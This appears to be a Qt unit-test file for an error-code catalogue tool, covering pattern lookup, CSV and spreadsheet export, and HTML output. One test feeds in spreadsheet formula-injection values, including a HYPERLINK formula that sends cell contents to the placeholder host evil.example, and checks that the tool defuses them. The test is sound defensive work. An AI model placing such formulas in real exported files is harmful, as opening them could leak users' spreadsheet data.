void TestReference::csvTextIsNoFormula()
{
    QFETCH(QString, text);
    QFETCH(QString, record);
    QCOMPARE(OxErrTool::csvRecord({OxErrTool::csvText(text)}), record);
}

// What the tool writes: every text field of a catalogue is guarded, and the
// two code columns stay numbers, the negative one too.
void TestReference::csvOfHostileTexts()
{
    QTemporaryDir work;
    QVERIFY(work.isValid());
    const QString header = work.filePath(QStringLiteral("evil_errors.h"));
    QFile file(header);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write("//**ModuleCode:0x600000\n"
               "//**ModuleName:=1+1\n"
               "//**TextFile:evil_errors\n"
               "//**TextContext:evil\n"
               "//**ErrBeginSubModules\n"
               "//**Name:@SUM(A1)\n"
               "#define EVIL_SUB 0x400\n"
               "//**ErrEndSubModules\n"
               "//**ErrBeginErrorCodes:EVIL_SUB\n"
               "//**Text:=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")\n"
               "#define EVIL_ERR_LINK 0x80000001\n"
               "//**ErrEndErrorCodes\n");
    file.close();
    const Run run = runTool(
        {QStringLiteral("dump"), QStringLiteral("--format"), QStringLiteral("csv"), header});
    QCOMPARE(run.errBytes, QByteArray());
    QCOMPARE(run.status, 0);
    QVERIFY2(run.outBytes.contains(
                 "\r\n0x80600401,-2141191167,'=1+1,'@SUM(A1),EVIL_ERR_LINK,"
                 "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\"\r\n"),
             run.outBytes.constData());
}

void TestReference::csvForSpreadsheets_data()
{
    QTest::addColumn<QString>("locale");
    QTest::addColumn<QByteArray>("header");
    QTest::newRow("German: semicolons")
        << QStringLiteral("de_DE.UTF-8") << QByteArray("code;signed;module;sub-module;symbol;text");
    QTest::newRow("English: commas")
        << QStringLiteral("en_US.UTF-8") << QByteArray("code,signed,module,sub-module,symbol,text");
}

// The spreadsheet form: a byte-order mark, by which a spreadsheet reads UTF-8,
// and the separator a spreadsheet of the locale splits on; a field that holds
// the separator is quoted.
void TestReference::csvForSpreadsheets()
{
    QFETCH(QString, locale);
    QFETCH(QByteArray, header);
#ifdef Q_OS_WIN
    // Windows' own regional settings make the locale there, not LC_ALL.
    QSKIP("the user's locale comes from the environment on Unix only");
#endif
    const QStringList environment{QStringLiteral("OXHMI_LOCATION_BASE=") + m_base,
                                  QStringLiteral("LC_ALL=") + locale};
    const Run run =
        OxErrTest::runProgram(QStringLiteral(OXERR_TOOL_PATH),
                              {QStringLiteral("find"), QStringLiteral("--format"),
                               QStringLiteral("spreadsheet"), QStringLiteral("SPEED")},
                              m_work.path(), OxErrTest::programEnvironment(environment));
    QCOMPARE(run.status, 0);
    QVERIFY2(run.outBytes.startsWith("\xEF\xBB\xBF" + header + "\r\n"), run.outBytes.constData());
    const QByteArray separator = header.mid(4, 1);
    QVERIFY2(run.outBytes.contains("0x80400401" + separator + "-2143288319" + separator +
                                   "Spindle control"),
             run.outBytes.constData());
    // The plain form stays as scripts read it.
    const Run plain = runTool({QStringLiteral("find"), QStringLiteral("--format"),
                               QStringLiteral("csv"), QStringLiteral("SPEED")});
    QVERIFY(plain.outBytes.startsWith("code,signed,"));
}

// With ';' between the fields, a field that holds ';' is quoted and a comma
// is an ordinary character.
void TestReference::csvWithSemicolons()
{
    QCOMPARE(
        OxErrTool::csvRecord({QStringLiteral("a;b"), QStringLiteral("c,d"), QStringLiteral("-1")},
                             QLatin1Char(';')),
        QStringLiteral("\"a;b\";c,d;-1\r\n"));
}

void TestReference::pageSourcePaths_data()
{
    QTest::addColumn<QStringList>("rootOption");
    QTest::addColumn<QString>("shown");
    QTest::addColumn<QString>("absent");
    const QString header = QStringLiteral(OXERR_EXAMPLES_DIR "/axis_errors.h");
    QTest::newRow("as given") << QStringList() << header << QString();
    QTest::newRow("below the root")
        << QStringList{QStringLiteral("--source-root"), QStringLiteral(OXERR_EXAMPLES_DIR)}
        << QStringLiteral("\"axis_errors.h\"") << QStringLiteral(OXERR_EXAMPLES_DIR);
    QTest::newRow("root of its parent")
        << QStringList{QStringLiteral("--source-root"), QStringLiteral(OXERR_EXAMPLES_DIR "/..")}
        << QStringLiteral("\"examples/axis_errors.h\"") << QStringLiteral(OXERR_EXAMPLES_DIR);
    QTest::newRow("outside the root: as given")
        << QStringList{QStringLiteral("--source-root"), m_work.filePath(QStringLiteral("none"))}
        << header << QString();
}

// A page names its sources as given, or relative to the root the caller
// names, so that pages built on two machines are the same.
void TestReference::pageSourcePaths()
{
    QFETCH(QStringList, rootOption);
    QFETCH(QString, shown);
    QFETCH(QString, absent);
    const Run run = runTool(
        QStringList{QStringLiteral("doc"), QStringLiteral("-o"), QStringLiteral("paths.html")} +
        rootOption + QStringList{QStringLiteral(OXERR_EXAMPLES_DIR "/axis_errors.h")});
    QCOMPARE(run.status, 0);
    QFile page(m_work.filePath(QStringLiteral("paths.html")));
    QVERIFY(page.open(QIODevice::ReadOnly));
    const QString text = QString::fromUtf8(page.readAll());
    QVERIFY2(text.contains(shown), qPrintable(shown));
    if (!absent.isEmpty())
        QVERIFY2(!text.contains(absent), qPrintable(absent));
}

void TestReference::pattern_data()
{
    QTest::addColumn<QStringList>("patterns");
    QTest::addColumn<QString>("symbol");
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("matches");

    const QString symbol = "SPINDLE_ERR_MOTOR_HOT";
    const QString text = "Spindle motor overheated, drive switched off";
    QTest::newRow("wildcard prefix") << QStringList{"SPINDLE_ERR_*"} << symbol << text << true;
    QTest::newRow("wildcard any case") << QStringList{"spindle_err_*"} << symbol << text << true;
    // A pattern with a wildcard has to cover the whole symbol, so "ERR_*" does not find an ERR_ in
    // its middle.
    QTest::newRow("wildcard is whole") << QStringList{"ERR_*"} << symbol << text << false;
    QTest::newRow("question mark")
        << QStringList{"SPINDLE_ERR_MOTOR_?OT"} << symbol << text << true;
    // Of the usual wildcard characters only * and ? are special here. This row and the next tell a
    // literal "[1]" from a character class, which would match "A1_X" instead.
    QTest::newRow("brackets are plain") << QStringList{"A[1]*"} << "A[1]_X"
                                        << "" << true;
    QTest::newRow("brackets not a class") << QStringList{"A[1]*"} << "A1_X"
                                          << "" << false;
    // Plain words may stand anywhere in the text or symbol, but all of them must be found; the
    // next row fails on "cold" alone.
    QTest::newRow("words in any order")
        << QStringList{"drive", "overheated"} << symbol << text << true;
    QTest::newRow("one word missing") << QStringList{"drive", "cold"} << symbol << text << false;
    QTest::newRow("word in the symbol") << QStringList{"err_motor"} << symbol << text << true;
    // An argument is split at blanks, and the two blanks in a row do not yield an empty word.
    QTest::newRow("words in one argument")
        << QStringList{"switched  OFF"} << symbol << text << true;
    // Case and accents are ignored on both sides: "kuhl" is found in the text's accented form
    // here, and in the next row an accented pattern finds the plain one.
    QTest::newRow("accents and case") << QStringList{"UBERSTROM", "kuhl"} << "X"
                                      << "\u00dcberstr\u00f6mung im K\u00fchlkreislauf" << true;
    QTest::newRow("accented pattern") << QStringList{"K\u00dcHL"} << "X"
                                      << "kuhl" << true;
    // The symbol does not begin with "AXIS_", so the match comes from the word: a wildcard and the
    // words are alternatives, whereas words among themselves must all match.
    QTest::newRow("wildcard or words")
        << QStringList{"AXIS_*", "overheated"} << symbol << text << true;
    QTest::newRow("null text") << QStringList{"motor"} << "SYM" << QString() << false;
}

void TestReference::pattern()
{
    QFETCH(QStringList, patterns);
    QFETCH(QString, symbol);
    QFETCH(QString, text);
    QFETCH(bool, matches);
    QCOMPARE(OxErrTool::CodePattern(patterns).matches(symbol, text), matches);
}

void TestReference::commands_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("output");
    QTest::addColumn<QByteArray>("error");
    QTest::addColumn<int>("status");

    const QByteArray csvHeader = "code,signed,module,sub-module,symbol,text\r\n";
    QTest::newRow("find wildcard")
        << QStringList{"find", "SPINDLE_ERR_*OT*"}
        << QByteArray("0x00400001 SPINDLE_ERR_NOT_CONFIGURED \"Spindle module not configured\"\n"
                      "0x80400402 SPINDLE_ERR_MOTOR_HOT \"Spindle motor overheated, drive "
                      "switched off\"\n"
                      "0x80400801 SPINDLE_ERR_TOOL_NOT_CLAMPED \"Tool not clamped\"\n")
        << QByteArray() << 0;
    QTest::newRow("find words as CSV")
        << QStringList{"find", "--format", "csv", "feed", "SPEED"}
        << csvHeader + "0x80400401,-2143288319,Spindle control,Spindle drive,"
                       "SPINDLE_ERR_SPEED_DEVIATION,\"Spindle speed out of tolerance, feed "
                       "stopped\"\r\n"
        << QByteArray() << 0;
    // A code in each spelling lookup takes, the signed one too.
    const QByteArray motorHot = "0x80400402 SPINDLE_ERR_MOTOR_HOT \"Spindle motor overheated, "
                                "drive switched off\"\n";
    QTest::newRow("find a code") << QStringList{"find", "0x80400402"} << motorHot << QByteArray()
                                 << 0;
    QTest::newRow("find a code in decimal")
        << QStringList{"find", "2151678978"} << motorHot << QByteArray() << 0;
    QTest::newRow("find a code as a signed number")
        << QStringList{"find", "-2143288318"} << motorHot << QByteArray() << 0;
    QTest::newRow("find a code or a wildcard")
        << QStringList{"find", "0x80400402", "SPINDLE_ERR_TOOL_*"}
        << motorHot + "0x80400801 SPINDLE_ERR_TOOL_NOT_CLAMPED \"Tool not clamped\"\n"
        << QByteArray() << 0;
    QTest::newRow("find nothing") << QStringList{"find", "nowhere"} << QByteArray()
                                  << QByteArray("oxerr: no code matches nowhere\n") << 1;
    QTest::newRow("find without a pattern")
        << QStringList{"find"} << QByteArray()
        << QByteArray("oxerr find: missing PATTERN (see 'oxerr help find')\n") << 2;
    QTest::newRow("json and csv at once")
        << QStringList{"find", "--json", "--format", "csv", "x"} << QByteArray()
        << QByteArray("oxerr find: --json and --format csv ask for two forms; give one (see "
                      "'oxerr help find')\n")
        << 2;
    // A name in the work directory: a Windows program under Wine reads no
    // Unix path.
    QTest::newRow("dump as CSV") << QStringList{"dump", "--format", "csv", "plc_comm_errors.h"}
                                 << QByteArray() << QByteArray() << 0;
    QTest::newRow("unknown format")
        << QStringList{"list", "--format", "xml"} << QByteArray()
        << QByteArray(
               "oxerr list: unknown format 'xml' (choose text, json, csv, spreadsheet) (see 'oxerr "
               "help list')\n")
        << 2;
    QTest::newRow("doc without -o") << QStringList{"doc", "x.h"} << QByteArray()
                                    << QByteArray("oxerr doc: missing -o FILE.html (where to "
                                                  "write the page) (see 'oxerr help doc')\n")
                                    << 2;
}

void TestReference::commands()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, output);
    QFETCH(QByteArray, error);
    QFETCH(int, status);
    const Run run = runTool(arguments);
    if (QTest::currentDataTag() == QByteArray("dump as CSV")) {
        // Every record has six fields; the codes are those dump lists.
        const QList<QByteArray> records = run.outBytes.split('\n');
        QVERIFY(run.outBytes.startsWith("code,signed,module,sub-module,symbol,text\r\n"));
        QVERIFY(run.outBytes.endsWith("\r\n"));
        const Run listing = runTool({"dump", arguments.last()});
        QCOMPARE(records.size() - 2, listing.out.count("\n    0x"));
        QVERIFY(run.outBytes.contains(
            "0x85000021,-2063597535,PLC communication,global_SubModule,"
            "PLC_ERR_PROTOCOL_CHECKSUM,Protocol fault: checksum mismatch\r\n"));
    } else {
        QCOMPARE(run.outBytes, output);
    }
    QCOMPARE(run.errBytes, error);
    QCOMPARE(run.status, status);
}

// Runs the class without a GUI application, so no display is needed. The generated file is
// included below because the Q_OBJECT class is defined in this source file.
QTEST_GUILESS_MAIN(TestReference)
#include "tst_reference.moc"
